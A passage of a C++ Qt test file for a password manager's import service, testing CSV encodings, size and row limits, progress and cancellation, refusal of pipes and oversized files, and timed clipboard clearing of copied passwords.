void DataTransferServiceTest::apostropheUndoneOnlyForOwnExport()
{
    QFETCH(QString, file);
    QFETCH(QString, password);
    Store s;
    const auto summary = awaitTask(s.service.importPasswords(file));
    QCOMPARE(summary.added, 1);
    QCOMPARE(s.stored().value(u"a.example"_s).toObject().value(u"password"_s).toString(), password);
}

void DataTransferServiceTest::streamedFileEncodings_data()
{
    QTest::addColumn<QByteArray>("bytes");
    // The euro sign is there on purpose: it is byte 0x80 in Windows-1252 and a control character
    // in Latin-1, so mixing up the two would show.
    const QString text = u"url,username,password\r\nhttps://a.example,j\u00fcrgen,\u20acuro\u00df\r\n"_s;
    // Puts the bytes together by hand, so the result does not depend on the byte order of the
    // machine. The euro sign, U+20AC, gives AC 20 in little endian and 20 AC in big endian.
    const auto utf16 = [&text](QSysInfo::Endian order, bool mark) {
        QByteArray out;
        if (mark)
            out += order == QSysInfo::LittleEndian ? QByteArray("\xff\xfe") : QByteArray("\xfe\xff");
        for (const QChar c : text) {
            const char lo = char(c.unicode() & 0xff);
            const char hi = char(c.unicode() >> 8);
            // The length must be given: a lone char has no terminator, and the zero high byte of
            // an ASCII letter has to end up in the file.
            out += order == QSysInfo::LittleEndian ? QByteArray{&lo, 1} + QByteArray{&hi, 1} : QByteArray{&hi, 1} + QByteArray{&lo, 1};
        }
        return out;
    };
    QTest::addRow("UTF-8") << text.toUtf8();
    QTest::addRow("UTF-8 with its mark") << QByteArray("\xef\xbb\xbf") + text.toUtf8();
    QTest::addRow("UTF-16 LE with its mark") << utf16(QSysInfo::LittleEndian, true);
    QTest::addRow("UTF-16 BE with its mark") << utf16(QSysInfo::BigEndian, true);
    // With no mark the order has to be found in the bytes. The leading u is 75 00 here and 00 75
    // in the next row.
    QTest::addRow("UTF-16 LE without") << utf16(QSysInfo::LittleEndian, false);
    QTest::addRow("UTF-16 BE without") << utf16(QSysInfo::BigEndian, false);
    // 0xFC cannot occur in UTF-8, so this text cannot be read as UTF-8 and falls back to
    // Windows-1252.
    QTest::addRow("Windows-1252") << QByteArray("url,username,password\r\nhttps://a.example,j\xfcrgen,\x80uro\xdf\r\n");
    // A byte that is no UTF-8 far past the first piece read still makes the file Windows-1252.
    QTest::addRow("Windows-1252 after a long start")
        << QByteArray("url,username,password\r\n") + QByteArray(300 * 1024, '\n')
               + QByteArray("https://a.example,j\xfcrgen,\x80uro\xdf\r\n");
}

void DataTransferServiceTest::streamedFileEncodings()
{
    QFETCH(QByteArray, bytes);
    Store s;
    QTemporaryDir dir;
    QFile file(dir.filePath(u"logins.csv"_s));
    QVERIFY(file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size());
    // Closed before the import, so that all bytes have left the buffer when the service opens the
    // file by its path.
    file.close();
    const auto summary = awaitTask(s.service.importPasswordFile(file.fileName(), {}));
    QCOMPARE(summary.added, 1);
    const QJsonObject entry = s.stored().value(u"a.example"_s).toObject();
    QCOMPARE(entry.value(u"username"_s).toString(), u"j\u00fcrgen"_s);
    QCOMPARE(entry.value(u"password"_s).toString(), u"\u20acuro\u00df"_s);
}

void DataTransferServiceTest::streamedFileCaps_data()
{
    // The sizes below are chosen around the small limits set in the test: 10 rows, 10 fields, 100
    // characters a row and 150 characters kept in all.
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QString>("error"); // empty: read
    QTest::addColumn<int>("records");
    const QByteArray header("url,username,password\n");
    QByteArray rows = header;
    for (int i = 0; i < 9; ++i)
        rows += "h" + QByteArray::number(i) + ".example,u,p\n";
    // The header counts as a row: one plus nine logins makes exactly ten.
    QTest::addRow("rows up to the cap") << rows << QString() << 9;
    QTest::addRow("a row past it") << rows + "h9.example,u,p\n"
                                   << u"The file has more than 10 rows"_s << 0;
    // A hundred thousand empty lines and a thousand lines of bare commas add nothing to the count,
    // so nine logins are still read.
    QTest::addRow("blank rows do not count") << rows + QByteArray(100000, '\n') + QByteArray(" , , \r\n").repeated(1000) << QString() << 9;
    // Nine commas make ten fields. The row has neither address nor password and still counts as a
    // record here; leaving those out is the merge's work.
    QTest::addRow("fields up to the cap") << header + QByteArray(9, ',') + "x\n"
                                          << QString() << 1;
    QTest::addRow("one field more") << header + QByteArray(10, ',') + "x\n"
                                    << u"A row has more than 10 fields"_s << 0;
    QTest::addRow("a long quoted field") << header + "a.example,u,\"" + QByteArray(200, 'x') + "\"\n"
                                         << u"A row is longer than 100 characters"_s << 0;
    // Inside an open quote the line feeds are field text and count towards the row's length,
    // unlike the blank lines above. The row is given up at its limit instead of growing to the end
    // of the file.
    QTest::addRow("an open quote to the end") << header + "a.example,u,\"" + QByteArray(100000, '\n')
                                              << u"A row is longer than 100 characters"_s << 0;
    // Each row is 92 characters and passes on its own. The two passwords alone make 160, over the
    // 150 that may be kept.
    QTest::addRow("logins past what is kept") << header + "a.example,u," + QByteArray(80, 'p') + "\nb.example,u," + QByteArray(80, 'p') + "\n"
                                              << u"The logins of the file are longer than 150 characters together"_s << 0;
    // The second line is longer than a row may be, yet the error is about the header. Reading has
    // to stop before it gets there.
    QTest::addRow("a header without passwords stops at once") << QByteArray("url,username\n") + QByteArray(1000, 'x')
                                                              << u"No password column found"_s << 0;
}

void DataTransferServiceTest::streamedFileCaps()
{
    QFETCH(QByteArray, bytes);
    QFETCH(QString, error);
    QFETCH(int, records);
    // Small limits keep the test data short while exercising the same checks. This goes to the
    // reader directly, as the service call in the other tests takes no limits.
    PF::CsvLimits limits;
    limits.maxRows = 10;
    limits.maxFields = 10;
    limits.maxRowChars = 100;
    limits.maxKeptChars = 150;
    QBuffer buffer(&bytes);
    QVERIFY(buffer.open(QIODevice::ReadOnly));
    const PF::Parsed parsed = PF::readPasswordFile(buffer, {}, limits);
    QCOMPARE(parsed.ok() ? QString() : parsed.error().message, error);
    if (parsed.ok())
        QCOMPARE(parsed.value().size(), records);
}

void DataTransferServiceTest::importFileShowsProgressAndCancels()
{
    Store s;
    QTemporaryDir dir;
    QFile file(dir.filePath(u"logins.csv"_s));
    QVERIFY(file.open(QIODevice::WriteOnly));
    QByteArray bytes("url,username,password\n");
    // The number wraps at 5000 while the file runs to nearly a hundred thousand rows. The repeats
    // are identical and get skipped, so exactly 5000 logins are added, and that many only if the
    // reader got through a full round.
    for (int i = 0; bytes.size() < 3 * 1024 * 1024; ++i)
        bytes += "https://h" + QByteArray::number(i % 5000) + ".example,user,pass\n";
    QVERIFY(file.write(bytes) == bytes.size());
    file.close();

    // Progress rises to the end on the UI thread, and the whole file is read.
    QList<double> seen;
    bool onUiThread = true;
    settings::PasswordImportControl control;
    control.progress = [&](double fraction) {
        // Once false it stays false, so a single report from another thread is enough to fail the
        // check below.
        onUiThread = onUiThread && QThread::currentThread() == QCoreApplication::instance()->thread();
        seen.append(fraction);
    };
    const auto summary = awaitTask(s.service.importPasswordFile(file.fileName(), control));
    QCOMPARE(summary.added, 5000);
    QVERIFY(!summary.cancelled);
    // The last report may arrive after the import's result, so it is waited for. The order and the
    // thread are checked after it, on the full list.
    QTRY_VERIFY(!seen.isEmpty() && seen.last() == 1.0);
    QVERIFY(onUiThread);
    // More than a start and an end: the reader has to report along the way.
    QVERIFY(seen.size() > 2);
    QVERIFY(std::is_sorted(seen.begin(), seen.end()));

    // Given up at its first progress: nothing is stored.
    awaitTask(s.service.deleteAllCredentials());
    settings::PasswordImportControl cancelling;
    // Set before the callback is written, because the callback copies this pointer when it is
    // created; the other way round it would hold a null one. Being shared and atomic, the flag can
    // be set on one thread and read on another.
    cancelling.cancelled = std::make_shared<std::atomic_bool>(false);
    cancelling.progress = [flag = cancelling.cancelled](double) { flag->store(true); };
    const auto given = awaitTask(s.service.importPasswordFile(file.fileName(), cancelling));
    // Giving up comes back as an ordinary summary with its own flag, not as an error.
    QVERIFY(given.cancelled);
    QCOMPARE(given.added, 0);
    QVERIFY(s.stored().isEmpty());
}

void DataTransferServiceTest::importFileRefusesWhatItCannotRead_data()
{
    // The error is the word the test's own coroutine makes of the summary's flags, not a message
    // from the service.
    QTest::addColumn<QString>("kind");
    QTest::addColumn<QString>("error");
    QTest::addRow("a file grown past the cap after it was picked") << u"grown"_s << u"too large"_s;
    QTest::addRow("a pipe no writer has opened yet") << u"lonely pipe"_s << u"unreadable"_s;
    QTest::addRow("a pipe its writer holds open") << u"pipe"_s << u"unreadable"_s;
    QTest::addRow("a folder") << u"folder"_s << u"unreadable"_s;
}

// What cannot be read whole says why (too large, or not readable), and the passwords kept stay as
// they were: never an import of nothing, never a wait on a pipe's writer.
void DataTransferServiceTest::importFileRefusesWhatItCannotRead()
{
    QFETCH(QString, kind);
    QFETCH(QString, error);
    Store s;
    s.store(R"({"kept.example":{"username":"ann","password":"p1","updatedAt":1}})");
    // Taken before the import and compared as a whole at the end, so even a changed time stamp
    // would show.
    const QJsonObject before = s.stored();
    QTemporaryDir dir;
    QString path = dir.filePath(u"logins.csv"_s);
    // Good content for a host that is not stored yet: if any of it were read, the result would say
    // so.
    const QByteArray csv("url,username,password\nhttps://new.example,bob,p2\n");
    // Stays below zero in the cases without a pipe held open, which tells the end of the test that
    // there is nothing to close.
    int writer = -1;
    if (kind == u"grown") {
        QFile file(path);
        QVERIFY(file.open(QIODevice::WriteOnly) && file.write(csv) == csv.size());
        // Picked while small, it grew before the import read it (sparse: no disk is spent).
        QVERIFY(file.resize(DataTransferService::kMaxImportBytes + 1));
    } else if (kind == u"lonely pipe") {
        // Opening a pipe for reading normally blocks until someone opens it for writing, and
        // nobody does here. An import that opened it that way would hang.
        QCOMPARE(::mkfifo(QFile::encodeName(path).constData(), 0600), 0);
    } else if (kind == u"pipe") {
        // While the writer stays open a reader does not reach the end of the data, so reading
        // until the end would hang too.
        writer = testsupport::heldPipe(path, csv);
        QVERIFY(writer >= 0);
    } else if (kind == u"folder") {
        path = dir.path();
    }
    // Captures nothing and takes the path by value, so the coroutine keeps its own copy when it is
    // suspended. An exception is turned into text, which then shows up as a plain mismatch.
    auto importing = [](DataTransferService &service, QString path) -> QCoro::Task<QString> {
        try {
            const settings::PasswordImportSummary summary = co_await service.importPasswordFile(path, {});
            // Exactly one of the flags may be set. Both together give "both", which no row
            // expects.
            if (summary.tooLarge || summary.unreadable)
                co_return summary.tooLarge == summary.unreadable ? u"both"_s : summary.tooLarge ? u"too large"_s
                                                                                                : u"unreadable"_s;
            co_return u"imported %1 (cancelled: %2)"_s.arg(summary.added).arg(summary.cancelled);
        } catch (const std::exception &failure) {
            co_return QString::fromUtf8(failure.what());
        }
    };
    QCOMPARE(awaitTask(importing(s.service, path)), error);
    // Closed after the import has answered: closing it sooner would end the data and make the case
    // an ordinary read.
    if (writer >= 0)
        ::close(writer);
    QCOMPARE(s.stored(), before);
}

void DataTransferServiceTest::importedFileEncodings_data()
{
    // The same encodings for a file already held in memory, which is turned into text first and
    // then takes the road of pasted text instead of the streaming one.
    QTest::addColumn<QByteArray>("bytes");
    QTest::addRow("UTF-8") << QByteArray("url,username,password\r\nhttps://a.example,j\xc3\xbcrgen,\xe2\x82\xacuro\xc3\x9f\r\n");
    QTest::addRow("UTF-8 with its mark")
        << QByteArray("\xef\xbb\xbfurl,username,password\r\nhttps://a.example,j\xc3\xbcrgen,\xe2\x82\xacuro\xc3\x9f\r\n");
    QTest::addRow("Windows-1252") << QByteArray("url,username,password\r\nhttps://a.example,j\xfcrgen,\x80uro\xdf\r\n");
}

void DataTransferServiceTest::importedFileEncodings()
{
    QFETCH(QByteArray, bytes);
    Store s;
    // The file as the import flow picks it up.
    const settings::PickedImportFile file{u"logins.csv"_s, bytes};
    // The decoding happens in asText(); the import itself is given finished text.
    const auto summary = awaitTask(s.service.importPasswords(file.asText()));
    QCOMPARE(summary.added, 1);
    const QJsonObject entry = s.stored().value(u"a.example"_s).toObject();
    QCOMPARE(entry.value(u"username"_s).toString(), u"j\u00fcrgen"_s);
    QCOMPARE(entry.value(u"password"_s).toString(), u"\u20acuro\u00df"_s);
}

void DataTransferServiceTest::copiedPasswordLeavesTheClipboard_data()
{
    // The limit lies at 30000 ms: at that moment the password is gone, one millisecond earlier it
    // is still there.
    QTest::addColumn<qint64>("waitedMs");
    QTest::addColumn<QString>("copiedSince");
    QTest::addColumn<QString>("left");
    QTest::addRow("still on it after the time") << qint64(30000) << QString() << QString();
    QTest::addRow("before the time") << qint64(29999) << QString() << u"secret-z"_s;
    // Clearing applies to the password alone. Whatever replaced it in the meantime stays.
    QTest::addRow("something else copied since") << qint64(30000) << u"a link"_s << u"a link"_s;
}

void DataTransferServiceTest::copiedPasswordLeavesTheClipboard()
{
    QFETCH(qint64, waitedMs);
    QFETCH(QString, copiedSince);
    QFETCH(QString, left);
    Store s;
    awaitTask(s.service.saveCredential(u"zeta.example"_s, u"z"_s, u"secret-z"_s));
    platform::FakeClipboard clipboard;
    accounts::SavedPasswordsPageState state(s.service, clipboard);
    awaitTask(state.reload());
    // Copied first, so that the password's own clearing is tested with an earlier copy behind it.
    state.copyUsername(u"zeta.example"_s);
    state.copyPassword(u"zeta.example"_s);
    QCOMPARE(clipboard.text(), u"secret-z"_s);
    if (!copiedSince.isEmpty())
        clipboard.setText(copiedSince);
    // Moves the fake clock, so half a minute passes without any waiting.
    s.clock.advance(waitedMs);
    QCOMPARE(clipboard.text(), left);
    // A copied user name is not a secret and stays.
    state.copyUsername(u"zeta.example"_s);
    // Twice the time after which a password would be gone.
    s.clock.advance(60000);
    QCOMPARE(clipboard.text(), u"z"_s);
}

// Starts a QCoreApplication without a display. The event loop it brings is needed by the waiting
// checks, and the progress test compares threads against it. The include below adds the
// meta-object code, needed here because the class is declared in a source file.
QTEST_GUILESS_MAIN(DataTransferServiceTest)
#include "datatransferservicetest.moc"
